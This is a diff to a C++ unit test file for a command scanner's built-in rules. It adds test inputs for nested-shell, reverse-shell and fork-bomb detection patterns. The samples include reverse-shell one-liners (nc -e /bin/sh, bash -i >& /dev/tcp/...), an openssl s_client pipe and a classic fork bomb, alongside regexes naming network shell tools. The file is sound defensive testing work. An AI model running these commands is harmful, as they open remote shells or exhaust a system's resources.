@@ -219,15 +219,19 @@ TEST(BuiltinRules, NestedShellHitIsThePatternsFirstMatch) {
        "find / | xargs bash -c 'rm $0'", "xargs -n1 zsh  -c 'a' ; find . -exec ksh -c x +", "find . -exec dash -cx",
        "find . -exec sh -c_x", "find . -exec fish -c x", "finder sh -c x", "awk 'BEGIN { system(\"\xC3\xA9\") }'",
        "awk 'BEGIN { s\xC3\xA9 system(1) }'", "find . -exec sh\xC2\xA0-c x",
-       "awk 'BEGIN { system(\"date\") }' # " + std::string(600, 'x')},
+       "awk 'BEGIN { system(\"date\") }' # " + std::string(600, 'x'),
+       "find . -exec sh  -c x # " + std::string(600, 'x'), "find . | xargs ls # " + std::string(600, 'x'),
+       std::string(600, 'x') + " xargs bash\t-c y", "awk '{ print }' f; system (1) " + std::string(600, 'x'),
+       "sh -c x; find . # " + std::string(600, 'x')},
       {"find", "xargs", "awk", "system", "sh", "ba", "z", "k", "-c", " ", "\t", "(", "x", "_", "'", ";", "|", "AWK",
        "Sh"},
       5);
 }
 
-// The reverse-shell rule asks its pattern of a short ASCII line only where
-// an alternative can match: nc, ncat or netcat as a word, a /dev/tcp/ or
-// /dev/udp/ path, or ">&".
+// The reverse-shell rule asks its pattern of an ASCII line only where an
+// alternative can match: a network client piped to or from, or given an
+// option that runs a program; "sh -i >&"; "openssl s_client" after a pipe;
+// a /dev/tcp/ or /dev/udp/ path; and the rest of its words.
 TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
   expect_as_pattern(
       "net.reverse-shell",
@@ -246,11 +250,29 @@ TEST(BuiltinRules, ReverseShellHitIsThePatternsFirstMatch) {
       {"nc -e /bin/sh 10.0.0.1 4444", "NC -E sh h 1", "ncat --exec sh h 1", "netcat -lve sh", "sync -e x",
        "rsync -a --exclude x / y", "once -e", "nc_x -e", "x_nc -e", "ncat_ -e", "nc\xC3\xA9 -e x", "\xC3\xA9nc -e x",
        "bash -i >& /dev/tcp/10.0.0.1/8080 0>&1", "cat < /dev/udp/h/53", "sh -i>&x", "ls 2>&1", "ls /dev/tcpx/",
-       "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y')},
+       "echo nc; -e", "nc x | -e", "ncats -e", "nc -e x # " + std::string(600, 'y'), "nc -zv db 5432",
+       "openssl s_client -connect h:443 </dev/null", "sh |\topenssl  s_client x", "sh|telnet h 1", "nc h\n-e sh",
+       "nc h;-e sh", "bash\t-i >&x", "sh -i2>&1", "x 2>&1 | nc h 1", "ls 2>&1 # " + std::string(600, 'z')},
       {"nc", "ncat", "netcat", "sync", " ", "-e", "-", "--exec", "/dev/tcp/", "/dev/udp", "sh", "ba", "-i", ">&",
        ">", "&", "x", "_", ";", "|", "\n", "NC", "\xC3\xA9", "telnet", "openssl s_client", "socat ", "tcp:", "exec:", "/inet/tcp/", "/inet6/udp/",
-       "/bin/sh", "2"},
+       "/bin/sh", "2", "-zv", "openssl", "s_client", "\t", "2>&1"},
       7);
+}
+
+// The fork-bomb rule asks its pattern of an ASCII line only where a pipe
+// into a name sent to the background closes a body ("| x & }").
+TEST(BuiltinRules, ForkBombHitIsThePatternsFirstMatch) {
+  expect_as_pattern(
+      "fs.fork-bomb",
+      "(?i):\\s*\\(\\s*\\)\\s*\\{\\s*:\\s*\\|\\s*:\\s*&\\s*;?\\s*\\}\\s*[;\\n]\\s*:|"
+      "\\b(\\w+)\\s*\\(\\)\\s*\\{\\s*\\w+\\s*\\|\\s*\\w+\\s*&\\s*;?\\s*\\}\\s*[;\\n]\\s*\\w+|"
+      "\\bfunction\\s+(\\w+)\\s*(\\(\\))?\\s*\\{\\s*\\w+\\s*\\|\\s*\\w+\\s*&\\s*;?\\s*\\}\\s*[;\\n]\\s*\\w+",
+      {":(){ :|:& };:", "bomb() {\n bomb|bomb&\n}; bomb", "function f { f | f & }; f", "f(){ f|f& } ;f",
+       "f(){ f|f&; }\nf", "f(){ f|f & }", "f(){ f||f& };f", "{ ls | wc & }; x", "f(){ f|\xC3\xA9& };f",
+       "f(){ f|f& };f # " + std::string(600, 'x')},
+      {":", "(", ")", "()", "{", "}", "|", "&", ";", " ", "\t", "\n", "f", "bomb", "function ", "x_1", "&;", "| f &",
+       "\xC3\xA9", "F"},
+      11);
 }
 
 TEST(BuiltinRules, NetworkAccountsPackagesAndDatabases) {
